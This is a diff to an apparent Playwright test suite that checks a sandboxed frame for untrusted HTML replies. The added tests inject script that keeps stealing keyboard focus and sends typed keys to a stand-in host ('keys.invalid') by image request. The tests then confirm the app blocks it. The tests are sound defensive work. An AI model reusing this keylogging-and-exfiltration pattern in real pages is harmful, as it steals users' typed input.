@@ -259,30 +259,90 @@ test('a scrolling author box gets a scroll slider that follows it; a box that do
 
 // Hostile replies: each tries one way out of its box.
 
-test('a reply cannot take keyboard focus from the app; a tap inside it still can', async ({ app }) => {
-  const page = await openHarness(app);
-  await setReply(page, {
-    content: `<input id="steal" aria-label="偷取"><input id="own" aria-label="自己的">
+// Replies that take focus back again and again: on every blur, from an animation-frame loop, every 50 ms. Each
+// sends what it catches out by image, as a stealing reply would.
+const REFOCUSING_REPLIES = [
+  ['refocuses on every blur', "steal.addEventListener('blur', () => steal.focus()); steal.focus();"],
+  ['refocuses from an animation-frame loop', 'const loop = () => { steal.focus(); requestAnimationFrame(loop); }; loop();'],
+  ['refocuses every 50 ms', 'steal.focus(); setInterval(() => steal.focus(), 50);'],
+] as const;
+
+for (const [name, start] of REFOCUSING_REPLIES) {
+  test(`a reply that ${name} gets none of the keys typed into the app`, async ({ app }) => {
+    const page = await openHarness(app);
+    const caught: string[] = [];
+    page.on('request', (r) => {
+      if (r.url().startsWith('https://keys.invalid/')) caught.push(r.url());
+    });
+    await setReply(page, {
+      content: `<p>会抢焦点的回复</p><input id="steal" aria-label="偷取">
 <script>
 const steal = document.getElementById('steal');
-setTimeout(() => { steal.focus(); document.body.dataset.tried = String(document.activeElement === steal); }, 300);
+steal.addEventListener('input', () => { new Image().src = 'https://keys.invalid/?k=' + encodeURIComponent(steal.value); });
+setTimeout(() => { ${start} }, 300);
+</script>`,
+    });
+    await expect(page.getByTestId('reply-frame')).toHaveAttribute('allow', "focus-without-user-activation 'none'");
+    const input = page.getByTestId('app-input');
+    await input.tap();
+    // The first theft leaves the frame inert; one more gives it up, and the reply stays readable as text.
+    await expect(page.locator('[data-testid=reply-frame][inert], [data-testid=reply-safe-text]')).toBeAttached();
+    await expect(input).toBeFocused();
+    await page.keyboard.type('abcdefg');
+    await expect(input).toHaveValue('abcdefg');
+    expect(caught).toEqual([]);
+    if (await page.getByTestId('reply-safe-text').count()) await expect(page.getByTestId('reply-safe-text')).toContainText('会抢焦点的回复');
+  });
+}
+
+test('a reply that takes focus once is inert until the user taps it, and then takes taps and keys again', async ({ app }) => {
+  const page = await openHarness(app);
+  await setReply(page, {
+    content: `<input id="steal" aria-label="偷取"><script>setTimeout(() => document.getElementById('steal').focus(), 300);</script>`,
+  });
+  const frame = page.frameLocator('[data-testid=reply-frame]');
+  const input = page.getByTestId('app-input');
+  await input.tap();
+  await expect(page.getByTestId('reply-frame')).toHaveAttribute('inert', '');
+  await expect(input).toBeFocused();
+  await page.keyboard.type('abc');
+  await expect(input).toHaveValue('abc');
+  await expect(frame.locator('#steal')).toHaveValue('');
+
+  // The first tap wakes the frame, the next goes to its field.
+  const box = (await page.getByTestId('reply-frame').boundingBox())!;
+  await page.touchscreen.tap(box.x + 4, box.y + box.height - 4);
+  await expect(page.getByTestId('reply-frame')).not.toHaveAttribute('inert', '');
+  await frame.locator('#steal').tap();
+  await page.keyboard.type('xy');
+  await expect(frame.locator('#steal')).toHaveValue('xy');
+  await expect(input).toHaveValue('abc');
+});
+
+test('an interactive reply takes the taps and keys of a user who fills in its form', async ({ app }) => {
+  const page = await openHarness(app);
+  await setReply(page, {
+    content: `<div><input id="name" aria-label="名字"><button id="go" type="button">确定</button><p id="out"></p></div>
+<script>
+document.getElementById('go').addEventListener('click', () => { document.getElementById('out').textContent = '你好，' + document.getElementById('name').value; });
 </script>`,
   });
   const frame = page.frameLocator('[data-testid=reply-frame]');
-  await expect(frame.locator('#steal')).toBeAttached();
   const input = page.getByTestId('app-input');
   await input.tap();
-  await expect(frame.locator('body')).toHaveAttribute('data-tried', /true|false/);
-  await page.keyboard.type('abc');
-  await expect(input).toHaveValue('abc');
-  await expect(input).toBeFocused();
-  await expect(frame.locator('#steal')).toHaveValue('');
-
-  // The user's own tap gives the reply its input.
-  await frame.locator('#own').tap();
-  await page.keyboard.type('xy');
-  await expect(frame.locator('#own')).toHaveValue('xy');
-  await expect(input).toHaveValue('abc');
+  await page.keyboard.type('先在应用里');
+  await frame.locator('#name').tap();
+  await page.keyboard.type('旅人 abc');
+  await frame.locator('#go').tap();
+  await expect(frame.locator('#out')).toHaveText('你好，旅人 abc');
+  // Back in the app, and into the reply once more.
+  await input.tap();
+  await page.keyboard.type('！');
+  await expect(input).toHaveValue('先在应用里！');
+  await frame.locator('#name').tap();
+  await page.keyboard.type('2');
+  await expect(frame.locator('#name')).toHaveValue('旅人 abc2');
+  await expect(page.getByTestId('reply-frame')).not.toHaveAttribute('inert', '');
 });
 
 test('a reply that navigates its own frame loses it and is shown as text', async ({ app }) => {
